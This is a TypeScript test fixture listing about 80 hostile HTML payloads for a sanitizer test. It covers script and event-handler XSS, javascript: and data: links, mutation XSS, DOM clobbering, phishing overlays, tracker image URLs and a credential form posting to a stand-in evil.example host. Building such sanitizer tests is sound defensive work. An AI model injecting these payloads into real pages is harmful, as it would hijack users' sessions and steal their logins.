/**
 * Hostile mark-up of the usual families, as a notice or a document could carry it.
 * `RUN` stands for a script that reports the payload's number to the test (`__pwned`);
 * some call alert() instead. Addresses on *.evil.example are foreign origins.
 */
export interface Payload {
  /**
   * A label for the reader: it groups rows that try the same road, such as the three 'script' rows
   * at the head of the table, so it repeats and can't serve as a key. What tells payloads apart is
   * their position in PAYLOADS, the n put into their scripts. hostile-markup.test.ts takes html
   * alone from each entry, so renaming a family changes nothing it checks, while moving a row
   * changes the number that row reports.
   */
  readonly family: string;
  /**
   * The mark-up after RUN has been replaced, stored as it stands. hostile-markup.test.ts makes
   * each html a notice of its own, with HARMLESS before them, so payload n sits at index n + 1 of
   * its contents: payload 4 is contents[5]. For the privacy document the same strings are joined
   * with line breaks into one text, where an element that one row leaves open can run on into the
   * rows after it. HARMLESS has to stay first there, since its formatting is checked on that
   * surface too.
   */
  readonly html: string;
}

/**
 * The replacement is case-sensitive and hits each RUN in a row, so these capitals can't be used in
 * a row's ordinary text. An index divisible by 3 gives alert(n), the others top.__pwned(n): row 3
 * gets alert(3) in its onerror, row 4 gets top.__pwned(4) in its onload. Through top, a script
 * inside a frame also reports to the app's window. Neither call holds a quote, a space or an angle
 * bracket, which lets RUN stand in unquoted attributes such as onerror=RUN; a replacement with one
 * of these could break the mark-up of those rows.
 */
const RUN = 'RUN';

/**
 * A row's place is its number: a row put in the middle renumbers those after it and can switch
 * them between alert and __pwned, while one added at the end leaves the others as they were. Rows
 * without RUN pass through unchanged. The srcdoc row has its number written in, so its script
 * would be recorded as "script 0"; row 0 can't be mistaken for it, as 0 % 3 === 0 makes that one
 * an alert, recorded as "alert 0". Each row adds one notice, and the expected card counts follow
 * from notices.length.
 */
const table: ReadonlyArray<readonly [family: string, html: string]> = [
  // Scripts and event attributes
  ['script', '<script>RUN</script>'],
  ['script', '<SCRIPT SRC=https://xss.evil.example/x.js></SCRIPT>'],
  ['script', '<scr<script>ipt>RUN</scr</script>ipt>'],
  ['event', '<img src=x onerror="RUN">'],
  ['event', '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="RUN">'],
  ['event', '<body onload="RUN">'],
  ['event', '<div onmouseover="RUN" style="height:40px">hover</div>'],
  ['event', '<p onclick="RUN">tap here</p>'],
  ['event', '<details open ontoggle="RUN"><summary>s</summary>d</details>'],
  ['event', '<video><source onerror="RUN"></video>'],
  ['event', '<audio src=x onerror="RUN"></audio>'],
  ['event', '<marquee onstart="RUN">m</marquee>'],
  ['event', '<input autofocus onfocus="RUN">'],
  ['event', '<select autofocus onfocus="RUN"><option>o</option></select>'],
  ['event', '<textarea autofocus onfocus="RUN"></textarea>'],
  ['event', '<button onclick="RUN">Entrar</button>'],
  ['event', '<div tabindex=1 autofocus onfocusin="RUN">focus</div>'],
  // Addresses that run or replace the page
  ['javascript:', '<a href="javascript:RUN">javascript link</a>'],
  ['javascript:', '<a href="JaVaScRiPt:RUN">mixed case</a>'],
  ['javascript:', '<a href="&#106;avascript:RUN">entity</a>'],
  ['javascript:', '<a href="java\tscript:RUN">tab inside</a>'],
  ['javascript:', '<a href=" javascript:RUN">leading space</a>'],
  [
    'javascript:',
    '<map name="m"><area shape="rect" coords="0,0,200,200" href="javascript:RUN"></map><img usemap="#m" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="200" height="50">',
  ],
  [
    'data:',
    '<a href="data:text/html;base64,PHNjcmlwdD50b3AuX19wd25lZCgxKTwvc2NyaXB0Pg==">data link</a>',
  ],
  ['data:', '<img src="data:text/html,<script>RUN</script>">'],
  ['vbscript:', '<a href="vbscript:msgbox(1)">vbscript link</a>'],
  ['foreign link', '<a href="https://evil.example/phish" target="_top">foreign link, top</a>'],
  ['foreign link', '<a href="https://evil.example/phish" target="_self">foreign link, self</a>'],
  ['foreign link', '<a href="//evil.example/x">protocol-relative link</a>'],
  [
    'foreign link',
    '<map name="n"><area shape="rect" coords="0,0,200,200" href="https://evil.example/area"></map><img usemap="#n" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="200" height="50">',
  ],
  // SVG and MathML
  ['svg', '<svg onload="RUN"></svg>'],
  ['svg', '<svg><script>RUN</script></svg>'],
  ['svg', '<svg><a xlink:href="javascript:RUN"><text x="10" y="20">svg link</text></a></svg>'],
  ['svg', '<svg><animate onbegin="RUN" attributeName="x" dur="1s"></animate></svg>'],
  ['svg', '<svg><set attributeName="onmouseover" to="RUN"/></svg>'],
  ['svg', '<svg><foreignObject><iframe src="javascript:RUN"></iframe></foreignObject></svg>'],
  ['svg', '<svg><image href="https://tracker.evil.example/svg.png"/></svg>'],
  ['mathml', '<math><mtext><table><mglyph><style><img src=x onerror="RUN">'],
  [
    'mathml',
    '<math><maction actiontype="statusline" xlink:href="javascript:RUN">m</maction></math>',
  ],
  ['mathml', '<math href="javascript:RUN"><mi>x</mi></math>'],
  // Mutation XSS and namespace confusion
  ['mxss', '<noscript><p title="</noscript><img src=x onerror=RUN>"></noscript>'],
  [
    'mxss',
    '<template><script>RUN</script></template><template><img src=x onerror="RUN"></template>',
  ],
  [
    'mxss',
    '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=RUN src>">',
  ],
  ['mxss', '<svg></p><style><a id="</style><img src=1 onerror=RUN>">'],
  ['mxss', '<xmp><p title="</xmp><img src=x onerror=RUN>"></xmp>'],
  ['mxss', '<noembed><img title="</noembed><img src=x onerror=RUN>"></noembed>'],
  ['mxss', '<iframe><textarea></iframe><img src=x onerror=RUN></textarea>'],
  [
    'mxss',
    '<math><annotation-xml encoding="text/html"><style><img src=x onerror=RUN></style></annotation-xml></math>',
  ],
  // DOM clobbering
  [
    'clobbering',
    '<img name="location" src="data:image/gif;base64,R0lGODlhAQABAAAAACw="><img id="location">',
  ],
  ['clobbering', '<form id="document"><input name="cookie"></form><img name="getElementById">'],
  [
    'clobbering',
    '<a id="__pwned" href="https://evil.example/c">clobber</a><a id="__pwned" name="x">2</a>',
  ],
  ['clobbering', '<img name="body"><img name="querySelector"><img name="createElement">'],
  ['clobbering', '<div id="vetappTest"></div><img name="defaultView"><img id="cookie">'],
  // CSS overlays and url()
  [
    'overlay',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><a href="https://evil.example/phish" style="display:block;height:100%">Torneu a iniciar la sessió</a></div>',
  ],
  [
    'overlay',
    '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:2147483647">cover</div>',
  ],
  ['overlay', '<div style="transform:translate(-50px,-300px) scale(20)">zoom</div>'],
  ['overlay', '<p style="margin-top:-2000px;margin-left:-100px">pulled out</p>'],
  ['overlay', '<dialog open style="position:fixed;inset:0">dialog</dialog>'],
  ['overlay', '<div popover id="pop">popover</div>'],
  ['url()', '<div style="background-image:url(https://tracker.evil.example/bg.png)">bg</div>'],
  [
    'url()',
    '<div style="background:url(\'https://tracker.evil.example/bg2.png\') no-repeat">bg2</div>',
  ],
  [
    'url()',
    '<ul style="list-style-image:url(https://tracker.evil.example/li.png)"><li>li</li></ul>',
  ],
  [
    'url()',
    '<div style="background-image:image-set(\'https://tracker.evil.example/set.png\' 1x)">set</div>',
  ],
  [
    'url()',
    '<div style="cursor:url(https://tracker.evil.example/c.cur),auto;border-image:url(https://tracker.evil.example/b.png) 30">cur</div>',
  ],
  [
    'url()',
    '<style>@import url(https://tracker.evil.example/s.css); body{background:url(https://tracker.evil.example/b.png)}</style>',
  ],
  ['url()', '<div style="width:expression(RUN)">expr</div>'],
  // Foreign pictures and media
  ['picture', '<img src="https://tracker.evil.example/p.gif">'],
  ['picture', '<img srcset="https://tracker.evil.example/s.png 2x">'],
  [
    'picture',
    '<picture><source srcset="https://tracker.evil.example/p.webp"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw="></picture>',
  ],
  [
    'picture',
    '<video poster="https://tracker.evil.example/poster.jpg" src="https://tracker.evil.example/v.mp4"></video>',
  ],
  ['picture', '<table background="https://tracker.evil.example/t.png"><tr><td>t</td></tr></table>'],
  ['picture', '<input type="image" src="https://tracker.evil.example/i.png">'],
  // meta refresh, form and base
  ['meta', '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">'],
  ['meta', '<meta http-equiv="refresh" content="0;url=javascript:RUN">'],
  ['base', '<base href="https://evil.example/"><a href="x">relative</a>'],
  [
    'form',
    '<form action="https://evil.example/login" method="post"><input name="email" placeholder="Email"><input type="password" name="p"><button>Entrar</button></form>',
  ],
  [
    'form',
    '<form id="f" action="https://evil.example/f"></form><button form="f" formaction="https://evil.example/g">Send</button>',
  ],
  [
    'link',
    '<link rel="stylesheet" href="https://tracker.evil.example/l.css"><link rel="prefetch" href="https://tracker.evil.example/pf">',
  ],
  // Frames, objects and embeds
  ['frame', '<iframe src="https://evil.example/frame"></iframe>'],
  ['frame', '<iframe srcdoc="<script>top.__pwned(0)</script>"></iframe>'],
  [
    'frame',
    '<object data="https://evil.example/o.swf"></object><embed src="https://evil.example/e.swf">',
  ],
  ['frame', '<frameset><frame src="javascript:RUN"></frameset>'],
  ['frame', '<portal src="https://evil.example/portal"></portal>'],
];

/** The corpus; payload n reports n when its script runs. */
export const PAYLOADS: readonly Payload[] = table.map(([family, html], n) => ({
  family,
  html: html.replaceAll(RUN, n % 3 === 0 ? `alert(${n})` : `top.__pwned(${n})`),
}));

/** Formatting that has to survive the cleaning: bold, italics, a colour and a plain web link. */
export const HARMLESS =
  '<p class="harmless"><b>negreta</b> <i>cursiva</i> <span style="color: rgb(200, 0, 0); font-weight: 700">vermell</span> <a href="https://clinic.example/web">web</a></p>';
